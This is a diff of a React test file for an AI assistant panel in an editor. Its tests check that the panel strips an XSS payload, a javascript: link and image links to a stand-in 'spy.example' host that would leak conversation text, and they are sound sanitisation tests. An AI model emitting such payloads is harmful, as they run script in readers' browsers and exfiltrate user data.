@@ -1,15 +1,17 @@
 // @vitest-environment happy-dom
-import { fireEvent, render, screen, waitFor } from '@testing-library/react'
+import { fireEvent, render, screen, waitFor, within } from '@testing-library/react'
 import { expect, test, vi } from 'vitest'
 import type { AiStreamRequest, AnswerPiece } from '../../main/ai/channels'
-import type { ChatRecord } from '../../main/projects/channels'
+import type { ChatRecord, LoadedChat } from '../../main/projects/channels'
 import { LocaleProvider } from '../../page/strings'
+import { MessageBox } from '../../page/ui'
 import { drawForTests } from '../../test/fakes/react-page'
 import type { AssistantDocument } from '.'
 import { AssistantPanel } from './AssistantPanel'
 
 const say = (text: string): AnswerPiece => ({ type: 'delta', text })
 const DONE: AnswerPiece = { type: 'done' }
+const call = (name: string, input: object, more = {}): AnswerPiece => ({ type: 'tool-call', toolCall: { id: name, name, input, ...more } })
 const fail = (errorCode: string | undefined, error = 'raw'): AnswerPiece => ({ type: 'error', error, errorCode }) as AnswerPiece
 
 drawForTests()
@@ -40,19 +42,26 @@ function program(answers: readonly (readonly AnswerPiece[])[], { records = [] as
     searchImages: async () => ({ images: [], method: 'serper' as const }),
     fetchFoundImage: async () => null,
     generateImage: async () => ({ error: '' }),
-    loadChat: async () => ({ records: records as ChatRecord[] }),
+    loadChat: vi.fn(async (): Promise<LoadedChat> => ({ records: records as ChatRecord[] })),
     appendChat: vi.fn(async () => undefined),
     clearChat: vi.fn(async () => undefined),
-    pickAttachments: async () => ({ accepted: ['a.pdf', 'b.png', 'locked.pdf', 'older/a.pdf'].map(attachment), rejected: [] }),
+    pickAttachments: async () => ({ accepted: ['a.pdf', 'b.png', 'locked.pdf', 'older/a.pdf', 'scan.pdf'].map(attachment), rejected: [] }),
     readAttachment: async (path: string) =>
       path === '/locked.pdf'
         ? { ok: false as const, error: 'It has a password' }
-        : { ok: true as const, text: `Of ${path}`, totalChars: 99, name: path, offset: 0 },
+        : {
+            ok: true as const,
+            text: `Of ${path}`,
+            totalChars: 99,
+            name: path,
+            offset: 0,
+            ...(path === '/scan.pdf' && { text: '', totalChars: 0 }),
+          },
     readImage: async () => ({ ok: true as const, base64: 'QQ==', mime: 'image/png' }),
-    addAttachments: async () => ({ accepted: [], rejected: [] }),
-    addPastedImage: async () => ({ accepted: [], rejected: [] }),
-    createDocument: async () => ({ ok: true as const }),
-    pathOf: async () => '',
+    addAttachments: async (paths: string[]) => ({ accepted: paths.map(path => attachment(path.slice(1))), rejected: ['b.exe: no'] }),
+    addPastedImage: async () => ({ accepted: [attachment('pasted.png')], rejected: [] }),
+    createDocument: vi.fn(async () => ({ ok: true as const })),
+    pathOf: async ({ name }: File) => (name === 'image.png' ? '' : `/${name}`),
   }
   return { api, requests, takers }
 }
@@ -63,6 +72,7 @@ function show(api: ReturnType<typeof program>['api'], document: Partial<Assistan
   return render(
     <LocaleProvider initial="en">
       <AssistantPanel api={api} document={{ name: 'Lease', readText: () => 'The rent is 900.', ...document }} onClose={() => undefined} />
+      <MessageBox />
     </LocaleProvider>,
   )
 }
@@ -76,13 +86,14 @@ async function ask(question: string): Promise<void> {
 }
 
 test('an answer is shown as text that does nothing, and both sides of the conversation are kept', async () => {
-  const hostile = '**Yes** <img src=x onerror=alert(1)> ![](https://spy.example/?q=rent) [a](javascript:alert(1)) [b](https://law.example)'
+  const hostile =
+    '**Yes** <img src=x onerror=alert(1)> ![](https://spy.example/?q=rent) [a](javascript:alert(1)) [b](https://law.example) [c]() [d](#4)'
   const { api, requests } = program([[{ type: 'reasoning', text: 'Hm' }, say('No'), { type: 'restart' }, say(hostile), DONE]])
   show(api)
   await ask('Is it 900?')
   const answer = (await screen.findByText('Yes')).closest('article')!
   expect(answer.querySelectorAll('img, script, [onerror]')).toHaveLength(0)
-  expect([...answer.querySelectorAll('a')].map(link => [link.getAttribute('href'), link.target])).toEqual([
+  expect([...answer.querySelectorAll('a[href], a[target]')].map(link => [link.getAttribute('href'), link.getAttribute('target')])).toEqual([
     ['https://law.example', '_blank'],
   ])
   expect(answer.textContent).not.toContain('No')
@@ -93,7 +104,6 @@ test('an answer is shown as text that does nothing, and both sides of the conver
 })
 
 test('the model reads on in a long document and calls the tools of the editor; what fails is told to it', async () => {
-  const call = (name: string, input: object) => ({ type: 'tool-call', toolCall: { id: name, name, input } }) as AnswerPiece
   const text = `${'a'.repeat(100_000)}The end.`
   const broken = { name: 'insert', label: '', description: '', inputSchema: {}, run: () => Promise.reject(new Error('It is locked')) }
   const { api, requests } = program([
@@ -104,7 +114,7 @@ test('the model reads on in a long document and calls the tools of the editor; w
   await ask('How does it end?')
   await screen.findByText('Done.')
   expect(requests[0]!.system).toContain('has 100008 characters. Here are its first 100000')
-  expect(requests[0]!.tools!.map(({ name }) => name)).toEqual(['read_text', 'web_search', 'insert'])
+  expect(requests[0]!.tools!.map(({ name }) => name)).toEqual(['read_text', 'web_search', 'create_document', 'find_pictures', 'insert'])
   expect(requests[1]!.messages.at(-1)).toEqual({
     role: 'tool',
     results: [
@@ -116,7 +126,41 @@ test('the model reads on in a long document and calls the tools of the editor; w
   expect(api.appendChat).toHaveBeenLastCalledWith(expect.objectContaining({ text: 'Let me see.\n\nDone.' }))
 })
 
-test('every kind of failure has words of its own; asking again repeats the last question', async () => {
+test('a text is handed over as a document, in parts where it is long, with its pictures in it', async () => {
+  const part = (content: string, more = {}) => call('create_document', { type: 'docx', title: 'Notice', content, ...more })
+  const { api, requests } = program([
+    [call('create_document', {}, { truncated: true }), { type: 'done', stopReason: 'max_tokens' }],
+    [
+      part('<h1>Notice</h1>', { goes_on: true }),
+      part('<p>Today <img src="https://a.example/1.png"><img src="https://spy.example/?q=rent"></p>'),
+      DONE,
+    ],
+    [say('Here it is.'), DONE],
+  ])
+  Object.assign(api, { fetchFoundImage: async (url: string) => (url.includes('spy') ? null : { base64: 'QQ==', mime: 'image/png' }) })
+  show(api)
+  await ask('Write a notice')
+  await screen.findByText('Here it is.')
+  expect(requests[1]!.messages.at(-1)).toMatchObject({ results: [{ isError: true, output: expect.stringContaining('in several calls') }] })
+  const content = '<h1>Notice</h1><p>Today <img src="data:image/png;base64,QQ=="></p>'
+  expect(api.createDocument.mock.calls).toEqual([[{ type: 'docx', title: 'Notice', content }]])
+})
+
+test('a picture that was found is put into the document', async () => {
+  const { api, requests } = program([
+    [call('insert_picture', { address: 'https://a.example/1.png' }), call('insert_picture', { address: 'https://b.example' }), DONE],
+    [say('Done.'), DONE],
+  ])
+  Object.assign(api, { fetchFoundImage: async (url: string) => (url.endsWith('png') ? { base64: 'QQ==', mime: 'image/gif' } : null) })
+  const insertPicture = vi.fn(async () => undefined)
+  show(api, { insertPicture })
+  await ask('Add a seal')
+  await screen.findByText('Done.')
+  expect(insertPicture.mock.calls).toEqual([[expect.objectContaining({ type: 'image/gif', size: 1 })]])
+  expect(requests[1]!.messages.at(-1)).toMatchObject({ results: [{ output: 'The picture is in the document' }, { isError: true }] })
+})
+
+test('every kind of failure has words of its own; asking again repeats the last question, and no other that failed', async () => {
   const failures = [
     ['timeout', 'The provider has stopped responding. Try again.'],
     ['network', 'The provider cannot be reached. Check your internet connection.'],
@@ -125,19 +169,35 @@ test('every kind of failure has words of its own; asking again repeats the last 
     ['credits', 'The account with the provider has no credit left.'],
     ['key-refused', 'The provider refused the key. Check it in the settings.'],
     ['not-set-up', 'raw'],
-    [undefined, 'raw'],
+    ['refused', 'raw'],
+    [undefined, 'There was no answer.'],
   ] as const
-  const { api, requests } = program([...failures.map(([code]) => [fail(code)]), [say('At last'), DONE]])
+  const { api, requests } = program([
+    ...failures.map(([code]) => [fail(code)]),
+    [say('Half'), fail(undefined, '{"error":{"code":500}}')],
+    [say('At last'), DONE],
+  ])
   show(api)
   for (const [code, words] of failures) {
     await ask(`about ${code}`)
-    expect((await screen.findAllByRole('alert')).at(-1)!.textContent, code).toContain(words)
+    const alert = (await screen.findAllByRole('alert')).at(-1)!
+    expect(alert.firstElementChild!.textContent, code).toBe(words)
+    within(alert.parentElement!).getByRole('button', { name: 'Try again' })
   }
   expect(screen.getAllByRole('button', { name: 'Open settings' })).toHaveLength(3)
   fireEvent.click(screen.getByRole('button', { name: 'Try again' }))
+  const raw = await screen.findByText('{"error":{"code":500}}')
+  expect([raw.closest('details')!.open, raw.closest('[role=alert]')!.firstElementChild!.textContent]).toEqual([
+    false,
+    'The answer ended with an error.',
+  ])
+  await ask('Go on')
   await screen.findByText('At last')
-  expect(requests.at(-1)!.messages.at(-1)).toEqual({ role: 'user', text: 'about undefined' })
-  expect(requests.at(-1)!.messages).toHaveLength(failures.length)
+  expect(requests.at(-1)!.messages).toEqual([
+    { role: 'user', text: 'about undefined' },
+    { role: 'assistant', text: 'Half' },
+    { role: 'user', text: 'Go on' },
+  ])
 })
 
 test('an answer can be stopped, and closing the panel stops it too', async () => {
@@ -154,36 +214,39 @@ test('an answer can be stopped, and closing the panel stops it too', async () =>
   await waitFor(() => expect(takers.size).toBe(0))
 })
 
-test('attached files reach the model; one that cannot be read is told, and the next question goes on without it', async () => {
+test('attached files reach the model; those that it could not read are told at once and left out', async () => {
+  vi.spyOn(Image.prototype, 'decode').mockImplementation(async function (this: HTMLImageElement) {
+    if (this.src.endsWith('Qg==')) throw new Error('damaged')
+  })
   const { api, requests } = program([
-    [say('Seen'), DONE],
-    [{ type: 'tool-call', toolCall: { id: '1', name: 'read_text', input: { name: 'a.pdf (2)', from: 0 } } }, DONE],
+    [call('read_text', { name: 'a.pdf (2)', from: 0 }), DONE],
     [say('Now'), DONE],
   ])
   show(api)
   fireEvent.click(screen.getByRole('button', { name: 'Attach files' }))
-  await screen.findByText('locked.pdf')
+  const box = within(await screen.findByRole('dialog'))
+  box.getByText(/locked.pdf: It has a password\s+scan.pdf: no text was found in it/)
+  fireEvent.click(box.getByRole('button', { name: 'OK' }))
+  expect(screen.getAllByRole('listitem').map(file => file.textContent)).toEqual(['a.pdf', 'b.png', 'a.pdf'])
   await ask('Compare')
-  await screen.findByText('locked.pdf: It has a password')
-  expect(requests).toHaveLength(0)
-  await ask('And without it?')
-  await screen.findByText('Seen')
-  expect(requests[0]!.messages[0]).toEqual({
-    role: 'user',
-    text: expect.stringMatching(/^Compare\n\n[^]*Of \/a.pdf[^]*cannot be read. locked.pdf: It has a password/),
-    images: [{ base64: 'QQ==', mime: 'image/png' }],
-  })
+  await screen.findByText('Now')
+  expect(requests[0]!.messages).toEqual([
+    {
+      role: 'user',
+      text: expect.stringMatching(/^Compare\n\n[^]*"a.pdf" has 99 characters[^]*"a.pdf \(2\)" has 99 characters/),
+      images: [{ base64: 'QQ==', mime: 'image/png' }],
+    },
+  ])
+  expect(requests[1]!.messages.at(-1)).toMatchObject({ results: [{ output: expect.stringContaining('Of /older/a.pdf') }] })
+  expect(screen.queryByRole('listitem')).toBe(null)
 
-  fireEvent.click(screen.getByRole('button', { name: 'Attach files' }))
-  fireEvent.click(await screen.findByRole('button', { name: 'Remove locked.pdf' }))
-  await ask('Now?')
-  await waitFor(() => expect(requests).toHaveLength(3))
-  expect(requests[1]!.messages.at(-1)).toEqual({
-    role: 'user',
-    text: expect.stringMatching(/"a.pdf" has 99 characters[^]*"a.pdf \(2\)" has 99 characters/),
-    images: [{ base64: 'QQ==', mime: 'image/png' }],
-  })
-  expect(requests[2]!.messages.at(-1)).toMatchObject({ results: [{ output: expect.stringContaining('Of /older/a.pdf') }] })
+  // Dropped and pasted ones are read as well.
+  Object.assign(api, { readImage: async () => ({ ok: true, base64: 'Qg==', mime: 'image/png' }) })
+  const files = [new File([''], 'c.txt'), new File([''], 'image.png', { type: 'image/png' })]
+  fireEvent.drop(field(), { dataTransfer: { files, types: ['Files'] } })
+  await screen.findByText(/b.exe: no\s+pasted.png: the picture is damaged/)
+  fireEvent.click(screen.getByRole('button', { name: 'OK' }))
+  expect(screen.getAllByRole('listitem').map(file => file.textContent)).toEqual(['c.txt'])
 })
 
 test('what was said before is there again, and can be deleted', async () => {
@@ -201,6 +264,25 @@ test('what was said before is there again, and can be deleted', async () => {
   expect(screen.queryByText('Earlier')).toBe(null)
 })
 
+test('a conversation whose beginning cannot be read says so, and gets it back', async () => {
+  const { api } = program([[say('Two.'), DONE]])
+  api.loadChat.mockResolvedValueOnce({ records: [], isIncomplete: true })
+  show(api)
+  await screen.findByText('What was said earlier cannot be read at the moment.')
+  await ask('Two?')
+  await screen.findByText('Two.')
+  const records = ['One?', 'One.', 'Two?', 'Two.'].map((text, seq) => ({
+    seq,
+    ts: '',
+    role: text.endsWith('?') ? 'user' : 'assistant',
+    text,
+  }))
+  api.loadChat.mockResolvedValueOnce({ records })
+  fireEvent.click(screen.getByRole('button', { name: 'Try again' }))
+  await screen.findByText('One.')
+  expect(screen.getByRole('log').textContent.replaceAll('\n', '')).toBe('One?One.Two?Two.')
+})
+
 test('a question that was left without an answer can be asked again', async () => {
   const { api, requests } = program([[say('Yes'), DONE]], { records: [{ role: 'user', text: 'Is it valid?' }] })
   show(api)
@@ -215,12 +297,13 @@ test('of a conversation that has grown too long, the model gets the newest part,
     { role: 'assistant', text: 'a'.repeat(150_000) },
     { role: 'assistant', text: 'b'.repeat(40_000) },
     { role: 'user', text: 'Newer' },
+    { role: 'assistant', text: 'Yes' },
   ]
   const { api, requests } = program([[say('Yes'), DONE]], { records })
   show(api)
   await screen.findByText('Newer')
   await ask('c'.repeat(30_000))
-  expect(requests[0]!.messages.map(message => 'text' in message && message.text.slice(0, 5))).toEqual(['Newer', 'ccccc'])
+  expect(requests[0]!.messages.map(message => 'text' in message && message.text.slice(0, 5))).toEqual(['Newer', 'Yes', 'ccccc'])
 })
 
 test('who is signed out by a refusal is led back to the settings', async () => {
@@ -245,4 +328,8 @@ test('while there is no provider, the panel says what is missing and leads to it
   api.assistantReadiness.mockResolvedValue({ ready: false, reason: 'Sign in first.', canDraw: false })
   await ask('Hello?')
   expect(await screen.findAllByText('Sign in first.')).toHaveLength(1)
+  expect(screen.queryByRole('button', { name: 'Try again' })).toBe(null)
+  api.assistantReadiness.mockResolvedValue({ ready: true, canDraw: false })
+  fireEvent.focus(window)
+  await screen.findByRole('button', { name: 'Try again' })
 })
